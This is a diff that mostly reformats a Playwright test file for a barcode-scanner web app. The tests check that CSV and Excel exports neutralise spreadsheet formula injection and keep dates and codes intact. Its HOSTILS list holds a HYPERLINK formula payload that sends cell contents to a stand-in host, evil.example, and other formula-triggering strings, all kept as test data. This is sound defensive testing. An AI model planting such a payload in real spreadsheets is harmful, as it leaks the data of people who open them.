@@ -15,7 +15,16 @@ import { celText } from '../src/excel/llibre';
 test.use({ timezoneId: 'Europe/Madrid' });
 
 // codes a spreadsheet runs as formulas, or changes as numbers
-const HOSTILS = ['=HYPERLINK("https://evil.example/?d="&A1;"Obre")', '+1+1', '-2+3', '@SUM(1+1)', "'=1+1", '0012345678905', '036000291452', '+34600111222'];
+const HOSTILS = [
+  '=HYPERLINK("https://evil.example/?d="&A1;"Obre")',
+  '+1+1',
+  '-2+3',
+  '@SUM(1+1)',
+  "'=1+1",
+  '0012345678905',
+  '036000291452',
+  '+34600111222',
+];
 const guardat = (s: string) => (/^'*[=+\-@\t\r]/.test(s) ? "'" + s : s);
 /** 24 December 2026 at 17:29:05 and 1 July 2026 at 08:00 in Madrid. */
 const HIVERN = Date.UTC(2026, 11, 24, 16, 29, 5);
@@ -26,25 +35,46 @@ const fila = (ws: ExcelJS.Worksheet, n: number) => (ws.getRow(n).values as unkno
 const files = (ws: ExcelJS.Worksheet) =>
   Array.from({ length: ws.rowCount }, (_, i) => fila(ws, i + 1).map((v) => (v instanceof Date ? v.toISOString() : v)));
 
-test('the history: the guarded CSV with its ISO column, and the workbook with the same columns, from the dialog and the selection', async ({ page }) => {
+test('the history: the guarded CSV with its ISO column, and the workbook with the same columns, from the dialog and the selection', async ({
+  page,
+}) => {
   await posaHistorial(
     page,
-    HOSTILS.map((text, i) => entrada(i, { text, t: i % 2 ? ESTIU : HIVERN, cops: i + 1, nota: i === 1 ? '=nota' : '' })),
+    HOSTILS.map((text, i) =>
+      entrada(i, { text, t: i % 2 ? ESTIU : HIVERN, cops: i + 1, nota: i === 1 ? '=nota' : '' }),
+    ),
   );
   await obreApp(page);
   await obreHistorial(page);
   await page.locator('#h-exporta').click();
   // the dialog says what the apostrophe is
   await expect(page.locator('#modal .guarda-csv')).toContainText("porta un apòstrof (') al davant");
-  const csv = llegeixCsv((await baixada(page, () => page.locator('#modal').getByRole('button', { name: '📊 CSV (Excel)' }).click())).bytes);
-  expect(csv[0]).toEqual(['Data', 'Data (ISO 8601)', 'Codi', 'Format', 'Tipus', 'Producte', 'Vegades', 'Favorit', 'Nota', 'Origen']);
+  const csv = llegeixCsv(
+    (await baixada(page, () => page.locator('#modal').getByRole('button', { name: '📊 CSV (Excel)' }).click())).bytes,
+  );
+  expect(csv[0]).toEqual([
+    'Data',
+    'Data (ISO 8601)',
+    'Codi',
+    'Format',
+    'Tipus',
+    'Producte',
+    'Vegades',
+    'Favorit',
+    'Nota',
+    'Origen',
+  ]);
   expect(csv.slice(1).map((f) => f[2])).toEqual(HOSTILS.map(guardat));
-  expect(csv.slice(1).map((f) => f[1])).toEqual(HOSTILS.map((_, i) => (i % 2 ? '2026-07-01T08:00:00+02:00' : '2026-12-24T17:29:05+01:00')));
+  expect(csv.slice(1).map((f) => f[1])).toEqual(
+    HOSTILS.map((_, i) => (i % 2 ? '2026-07-01T08:00:00+02:00' : '2026-12-24T17:29:05+01:00')),
+  );
   expect(csv[2][8]).toBe("'=nota");
   for (const f of csv) for (const c of f) expect(c).not.toMatch(/^[=+\-@\t\r]/);
 
   await page.locator('#h-exporta').click();
-  const { nom, ws } = await llibreBaixat(page, () => page.locator('#modal').getByRole('button', { name: '📗 Excel (.xlsx)' }).click());
+  const { nom, ws } = await llibreBaixat(page, () =>
+    page.locator('#modal').getByRole('button', { name: '📗 Excel (.xlsx)' }).click(),
+  );
   expect(nom).toMatch(/^historial_\d{4}-\d{2}-\d{2}_\d{2}-\d{2}\.xlsx$/);
   await expect(page.locator('#modal')).toBeHidden();
   expect(fila(ws, 1)).toEqual(csv[0]);
@@ -84,7 +114,11 @@ test('the session list: the guarded CSV with its ISO column, the workbook with n
   const { nom, ws } = await llibreBaixat(page, () => page.locator('#sessio-xlsx').click());
   expect(nom).toMatch(/^inventari_\d{4}-\d{2}-\d{2}_\d{2}-\d{2}\.xlsx$/);
   expect(fila(ws, 1)).toEqual(csv[0]);
-  expect(files(ws).slice(1).map((f) => [f[0], f[3]])).toEqual([
+  expect(
+    files(ws)
+      .slice(1)
+      .map((f) => [f[0], f[3]]),
+  ).toEqual([
     ['+34600111222', 1],
     ['0012345678905', 1],
     ['=1+1', 2],
@@ -95,16 +129,21 @@ test('the session list: the guarded CSV with its ISO column, the workbook with n
 });
 
 /** The check list loaded now, as stored. */
-const codisDesats = (page: Page) => page.evaluate(() => JSON.parse(localStorage.getItem('quilvaro-escaner-llista') ?? 'null')?.codis);
+const codisDesats = (page: Page) =>
+  page.evaluate(() => JSON.parse(localStorage.getItem('quilvaro-escaner-llista') ?? 'null')?.codis);
 
-test('the check list: exported as CSV and as a workbook, each imported again gives back the codes', async ({ page }) => {
+test('the check list: exported as CSV and as a workbook, each imported again gives back the codes', async ({
+  page,
+}) => {
   const codis = ['=1+1', '+1+1', '-2+3', '@SUM(1+1)', '0012345678905', '036000291452', '+34600111222'];
   await obreApp(page);
   await carregaEnganxada(page, ['Codi', ...codis].join('\n'));
   await llegeixAmbLector(page, ['=1+1', '@fora']);
   const esperats = [...codis.map((c) => ({ c, n: '' })), { c: '@fora', n: '' }];
 
-  const { nom, bytes } = await baixada(page, () => page.locator('#llista').getByRole('button', { name: '⬇️ CSV' }).click());
+  const { nom, bytes } = await baixada(page, () =>
+    page.locator('#llista').getByRole('button', { name: '⬇️ CSV' }).click(),
+  );
   expect(nom).toMatch(/^comprovacio_.*\.csv$/);
   const csv = llegeixCsv(bytes);
   expect(csv.slice(1).map((f) => f[0])).toEqual([...codis, '@fora'].map(guardat));
@@ -118,18 +157,29 @@ test('the check list: exported as CSV and as a workbook, each imported again giv
   // from the detail dialog, as a workbook; imported again, the same codes
   await page.locator('#llista').getByRole('button', { name: '📋 Detall' }).click();
   await expect(page.locator('#modal .guarda-csv')).toBeVisible();
-  const llibre = await baixada(page, () => page.locator('#modal').getByRole('button', { name: '⬇️ Exporta el resultat (Excel)' }).click());
+  const llibre = await baixada(page, () =>
+    page.locator('#modal').getByRole('button', { name: '⬇️ Exporta el resultat (Excel)' }).click(),
+  );
   expect(llibre.nom).toMatch(/^comprovacio_.*\.xlsx$/);
   const wb = new ExcelJS.Workbook();
   await wb.xlsx.load(llibre.bytes as unknown as ArrayBuffer);
-  expect(files(wb.worksheets[0])).toEqual([['Codi', 'Nom', 'Estat', 'Vegades'], ...esperats.map((x) => [x.c, undefined, 'Falta', 0])]);
+  expect(files(wb.worksheets[0])).toEqual([
+    ['Codi', 'Nom', 'Estat', 'Vegades'],
+    ...esperats.map((x) => [x.c, undefined, 'Falta', 0]),
+  ]);
   await page.keyboard.press('Escape');
   await obreImportacio(page);
-  await triaFitxer(page, { name: llibre.nom, mimeType: 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet', buffer: llibre.bytes });
+  await triaFitxer(page, {
+    name: llibre.nom,
+    mimeType: 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet',
+    buffer: llibre.bytes,
+  });
   await page.getByRole('button', { name: 'Comença a comprovar' }).click();
   await expect.poll(() => codisDesats(page)).toEqual(esperats);
   // the panel's own button saves the workbook too
-  const panell = await llibreBaixat(page, () => page.locator('#llista').getByRole('button', { name: '⬇️ Excel' }).click());
+  const panell = await llibreBaixat(page, () =>
+    page.locator('#llista').getByRole('button', { name: '⬇️ Excel' }).click(),
+  );
   expect(files(panell.ws).map((f) => f[0])).toEqual(['Codi', ...esperats.map((x) => x.c)]);
 });
 
@@ -138,7 +188,8 @@ test('the check list: exported as CSV and as a workbook, each imported again giv
  * XML cannot hold as _xHHHH_, which exceljs undoes in shared strings but hands over
  * as written in inline strings, so the test undoes it.
  */
-const xstring = (v: unknown) => String(v).replace(/_x([0-9A-F]{4})_/g, (_, h: string) => String.fromCharCode(parseInt(h, 16)));
+const xstring = (v: unknown) =>
+  String(v).replace(/_x([0-9A-F]{4})_/g, (_, h: string) => String.fromCharCode(parseInt(h, 16)));
 
 test('a code with control characters reaches the workbook and the CSV as its own characters', async ({ page }) => {
   expect(celText('A1', '\x1d')).not.toContain('\x1d');
@@ -147,6 +198,8 @@ test('a code with control characters reaches the workbook and the CSV as its own
   await obreApp(page);
   await obreHistorial(page);
   await page.locator('#h-exporta').click();
-  const { ws } = await llibreBaixat(page, () => page.locator('#modal').getByRole('button', { name: '📗 Excel (.xlsx)' }).click());
+  const { ws } = await llibreBaixat(page, () =>
+    page.locator('#modal').getByRole('button', { name: '📗 Excel (.xlsx)' }).click(),
+  );
   expect(xstring(fila(ws, 2)[2])).toBe(MH10);
 });
